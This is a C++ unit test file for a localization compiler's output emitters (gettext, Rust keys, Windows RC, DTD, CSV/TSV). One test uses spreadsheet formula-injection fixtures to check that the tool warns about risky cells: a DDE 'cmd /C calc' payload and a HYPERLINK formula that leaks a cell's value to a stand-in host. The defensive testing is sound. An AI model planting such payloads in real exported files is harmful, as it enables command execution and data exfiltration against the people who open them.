#include "core/emitters/dispatch.h"
#include "support/projects/awkward_project.h"
#include "support/results.h"

#include <fmt/format.h>

namespace tarvelin::test {
namespace {

using testing::AllOf;
using testing::ElementsAre;
using testing::HasSubstr;
using testing::Not;

ProjectCatalog plural_catalog() {
    return catalog_of(SourceFormat::Fluent, {{"en", R"(# Count
files = { $n ->
    [0] no files
    [one] one file
   *[other] { $n } files
}
lines = {"\u000A"}two
)"},
                                             {"pl", R"(files = { $n ->
    [one] plik
    [two] dwa
   *[many] { $n } plików
}
lines = dwa
)"},
                                             {"ja", "files = { $n } ファイル\n"}});
}

TEST(Gettext, WritesEachLanguagesFormsInItsOrder) {
    const Compiled result = compile(plural_catalog(), TargetFormat::GettextPo);
    EXPECT_EQ(result.text("pl.po"), fmt::format(R"(# {}
msgid ""
msgstr ""
"Project-Id-Version: tarvelin 1.0\n"
"MIME-Version: 1.0\n"
"Content-Type: text/plain; charset=UTF-8\n"
"Content-Transfer-Encoding: 8bit\n"
"Language: pl\n"
"Plural-Forms: nplurals=3; plural=(n==1 ? 0 : n%10>=2 && n%10<=4 && (n%100<12 "
"|| n%100>14) ? 1 : 2);\n"

msgctxt "files"
msgid "one file"
msgid_plural "{{n}} files"
msgstr[0] "plik"
msgstr[1] "{{n}} plików"
msgstr[2] "{{n}} plików"

msgctxt "lines"
msgid "\ntwo"
msgstr "\ndwa"

)",
                                                kHeader));
    EXPECT_THAT(result.text("ja.po"), HasSubstr(R"(msgctxt "files"
msgid "one file"
msgid_plural "{n} files"
msgstr[0] "{n} ファイル"
)"));
    // No count shows the `two` in Polish by ICU's rules; an app's may be newer, which the build cannot tell, so it says
    // what gettext leaves out.
    EXPECT_THAT(result.warnings(WarningCode::UnsupportedSelector, "pl"),
                ElementsAre("plural variant '[two]' in 'files' is not a form that GNU gettext (.po) shows in 'pl': no "
                            "count shows it"));
    EXPECT_THAT(result.warnings(WarningCode::UnsupportedExactNumericSelector, "en"),
                ElementsAre("exact numeric variant '[0]' in 'files' cannot be represented in gettext .po plural "
                            "slots"));
}

TEST(Gettext, WrapsLongValuesAndNamesTheTemplateByItsOutput) {
    const std::string words = "Lorem ipsum dolor sit amet, consectetur adipiscing elit, sed do eiusmod tempor";
    const auto catalog = mf2_catalog("long = " + words + "\n");
    EXPECT_THAT(compile(catalog, TargetFormat::GettextPo).text("en.po"),
                HasSubstr("msgstr \"\"\n\"Lorem ipsum dolor sit amet, consectetur adipiscing elit, sed do eiusmod \"\n"
                          "\"tempor\"\n"));

    TargetConfig target = target_of(TargetFormat::GettextPot);
    target.output = "build/app.pot";
    const Compiled pot = compile(plural_catalog(), target);
    EXPECT_THAT(pot.paths(), ElementsAre("app.pot"));
    EXPECT_THAT(pot.text("app.pot"),
                AllOf(HasSubstr("\"Plural-Forms: nplurals=1; plural=0;\\n\"\n"), Not(HasSubstr("Language:")),
                      HasSubstr("msgid_plural \"{n} files\"\nmsgstr[0] \"\"\nmsgstr[1] \"\"\n")));
    target.output = "build/i18n";
    EXPECT_THAT(compile(plural_catalog(), target).paths(), ElementsAre("messages.pot"));
}

TEST(RustKeys, DeclareAConstantForEveryMessageAndAttribute) {
    const auto catalog = fluent_catalog(R"(# File menu
#   indented
menu-file = File
    .tooltip = Open "it"
menu_file-tooltip = Other
)");
    const Compiled result = compile(catalog, TargetFormat::RustKeys);
    EXPECT_EQ(result.text("rust_keys.rs"), fmt::format(R"(// {}
#![allow(dead_code)]

/// File menu
///   indented
pub const MENU_FILE: &str = "menu-file";
pub const MENU_FILE_TOOLTIP: (&str, &str) = ("menu-file", "tooltip");
pub const MENU_FILE_TOOLTIP_2: &str = "menu_file-tooltip";
)",
                                                       kHeader));
    EXPECT_THAT(result.warnings(WarningCode::DuplicateRustIdentifier),
                ElementsAre("key 'menu_file-tooltip' normalized to duplicate Rust identifier 'MENU_FILE_TOOLTIP'; "
                            "renamed to 'MENU_FILE_TOOLTIP_2'"));
}

TEST(JavaProperties, EscapesKeysAndLeadingBlanks) {
    const auto catalog = mf2_catalog("# First\n#\n#   second  \nk = {{  x = y: it's \\{}}\nempty = {{}}\n");
    EXPECT_EQ(compile(catalog, TargetFormat::JavaProperties).text("messages_en.properties"),
              fmt::format("# {}\n\n# First\n#\n# second\nk = \\ \\ x = y: it's {{\nempty = \n", kHeader));
}

TEST(WindowsRc, NumbersIdentifiersOnceAndDeclaresEachLanguage) {
    const auto catalog = catalog_of(SourceFormat::Fluent, {{"en", "# Note \\\\\napp-title = Say \"hi\"\\\n"
                                                                  "a = A\n    .b = AB\na_b = A_B\n"},
                                                           {"zh-Hant", "only = 隻\napp-title = 標題\na_b = 乙\n"}});
    const Compiled result = compile(catalog, TargetFormat::WindowsRc);
    EXPECT_EQ(result.text("resource.h"), fmt::format(R"(// {}
#pragma once

#define IDS_APP_TITLE 101 // app-title
#define IDS_A 102 // a
#define IDS_A_B 103 // a_b
#define IDS_A_B_2 104 // a_b
#define IDS_ONLY 105 // only
)",
                                                     kHeader));
    EXPECT_EQ(result.text("en.rc"), fmt::format(R"(// {}
#include <winresrc.h>
#pragma code_page(65001)
#include "resource.h"

LANGUAGE LANG_ENGLISH, SUBLANG_ENGLISH_US

STRINGTABLE
BEGIN
    // Note
    IDS_APP_TITLE "Say ""hi""\\"
    IDS_A "A"
    IDS_A_B "AB"
    IDS_A_B_2 "A_B"
END
)",
                                                kHeader));
    EXPECT_THAT(result.text("zh-Hant.rc"), AllOf(HasSubstr("LANGUAGE LANG_CHINESE, SUBLANG_CHINESE_TRADITIONAL\n"),
                                                 HasSubstr("    IDS_A_B_2 \"乙\"\n")));
    EXPECT_THAT(result.warnings(WarningCode::DuplicateRustIdentifier),
                ElementsAre("key 'a_b' normalized to duplicate Windows RC identifier 'IDS_A_B'; renamed to "
                            "'IDS_A_B_2'"));

    const auto long_text = mf2_catalog("long = " + std::string(4098, 'x') + "\nfit = " + std::string(4097, 'x'));
    EXPECT_THAT(compile(long_text, TargetFormat::WindowsRc).warnings(WarningCode::LossyFunctionCall),
                ElementsAre("string 'long' (4098 chars) exceeds Win32 rc.exe STRINGTABLE limit of 4097 characters"));
}

// An imported script's names and numbers are the app's: they stand as kept, before any new key that would take the
// same name, and a new key takes a number none took.
TEST(WindowsRc, KeepsTheNamesAndNumbersAnImportGave) {
    TargetConfig target = target_of(TargetFormat::WindowsRc);
    target.keys = {{"hello", "IDS_HELLO"}, {"open", "ID_FILE_OPEN"}, {"spaced", "a key"}};
    target.numbers = {{"hello", 102}, {"open", 0xE101}};
    const Compiled result =
        compile(mf2_catalog("Hello = New\nhello = Hello\nadded = Added\nopen = Open\nspaced = S\n"), target);
    EXPECT_EQ(result.text("resource.h"), fmt::format(R"(// {}
#pragma once

#define IDS_HELLO_2 101 // Hello
#define IDS_HELLO 102 // hello
#define IDS_ADDED 103 // added
#define ID_FILE_OPEN 57601 // open
#define IDS_A_KEY 105 // spaced
)",
                                                     kHeader));
    EXPECT_NE(result.text("en.rc").find("    ID_FILE_OPEN \"Open\"\n"), std::string::npos);
}

TEST(MozillaDtd, DeclaresEntitiesWithSafeCommentsAndValues) {
    const auto catalog = mf2_catalog("# a --- b\nx.2-fa = \"50%\" & <b>'s\n");
    EXPECT_EQ(compile(catalog, TargetFormat::MozillaDtd).text("en/messages.dtd"),
              fmt::format("<!-- {} -->\n\n<!-- a - - - b -->\n<!ENTITY x.2-fa \"&quot;50&#37;&quot; &amp; "
                          "&lt;b>'s\">\n",
                          kHeader));
}

TEST(Tables, HoldEveryLocaleSideBySideWithARowPerVariant) {
    const Compiled result = compile(plural_catalog(), TargetFormat::Csv);
    EXPECT_EQ(result.text("strings.csv"), fmt::format(R"(# {}
key,comment,en,pl,ja
files[0],Count,no files,,
files[one],Count,one file,plik,
files[other],Count,{{n}} files,{{n}} plików,
lines,,"
two",dwa,
files[two],,,dwa,
files[few],,,{{n}} plików,
files[many],,,{{n}} plików,
files,,,,{{n}} ファイル
)",
                                                      kHeader));
    EXPECT_THAT(result.warnings(WarningCode::UnsupportedSelector), testing::SizeIs(2));

    const auto catalog = catalog_of(SourceFormat::Mf2, {{"en", "a = x, \"y\"\tz"}});
    EXPECT_EQ(compile(catalog, TargetFormat::Tsv).text("strings.tsv"),
              fmt::format("# {}\nkey\tcomment\ten\na\t\t\"x, \"\"y\"\"\tz\"\n", kHeader));
}

// A table's readers are programs, so a cell that a spreadsheet would run as a formula is written as it is, and the
// person who opens the file in one is told, once per message and language, whether its text or its comment is such a
// cell.
TEST(Tables, KeepCellsThatSpreadsheetsRunAsFormulasAndSaySo) {
    const auto catalog = catalog_of(SourceFormat::Fluent, {{"en", R"(# =cmd|' /C calc'!A0
link = =HYPERLINK("http://127.0.0.1/?leak="&A1,"Click")
plain = Price
less = -5 apples
)"},
                                                           {"de", "link = Link\nplain = @Preis\n"}});
    for (const TargetFormat format : {TargetFormat::Csv, TargetFormat::Tsv}) {
        const Compiled result = compile(catalog, format);
        const char tab = format == TargetFormat::Tsv ? '\t' : ',';
        const std::string file = result.files.at(0).contents;
        EXPECT_THAT(file, HasSubstr(fmt::format("plain{0}{0}Price{0}@Preis\n", tab)));
        EXPECT_THAT(file, HasSubstr("\"=HYPERLINK(\"\"http://127.0.0.1/?leak=\"\"&A1,\"\"Click\"\")\""));
        const std::string label = format == TargetFormat::Tsv ? "TSV (.tsv)" : "CSV (.csv)";
        EXPECT_THAT(result.warnings(WarningCode::FormulaCell, "en"),
                    ElementsAre(fmt::format("the comment of 'link' begins with '=': a spreadsheet that opens this {} "
                                            "file runs it as a formula",
                                            label),
                                fmt::format("the text of 'less' begins with '-': a spreadsheet that opens this {} "
                                            "file runs it as a formula",
                                            label)));
        EXPECT_THAT(result.warnings(WarningCode::FormulaCell, "de"), testing::SizeIs(1));
    }
}

TEST(Tables, AfterEachEditGiveWhatAWholeBuildGivesHoweverManyPiecesTheRowsTake) {
    // Some megabytes, so that the rows lie in several pieces, of which an edit prints one anew and shares the rest.
    const auto catalog_with = [](std::size_t edited) {
        std::string en;
        std::string de;
        const std::string words(600, 'w');
        for (std::size_t i = 0; i < 4000; ++i) {
            en += fmt::format("k{} = {} {}\n", i, words, i);
            de += fmt::format("k{} = {} {}\n", i, i == edited ? "edited, \"quoted\"" : words, i);
        }
        return catalog_of(SourceFormat::Fluent, {{"en", en}, {"de", de}});
    };
    const TargetConfig target = target_of(TargetFormat::Csv);
    Compiled last = compile(catalog_with(-1), target);
    ASSERT_GT(last.text("strings.csv").size(), std::size_t{4} << 20);
    for (const std::size_t edited : {0, 2000, 3999, 2001}) {
        const ProjectCatalog catalog = catalog_with(edited);
        Compiled after{must(compile_target_locales(catalog, target, LocaleMask{false, true}, last))};
        EXPECT_EQ(after.text("strings.csv"), compile(catalog, target).text("strings.csv")) << "row " << edited;
        last = std::move(after);
    }
}

} // namespace
} // namespace tarvelin::test
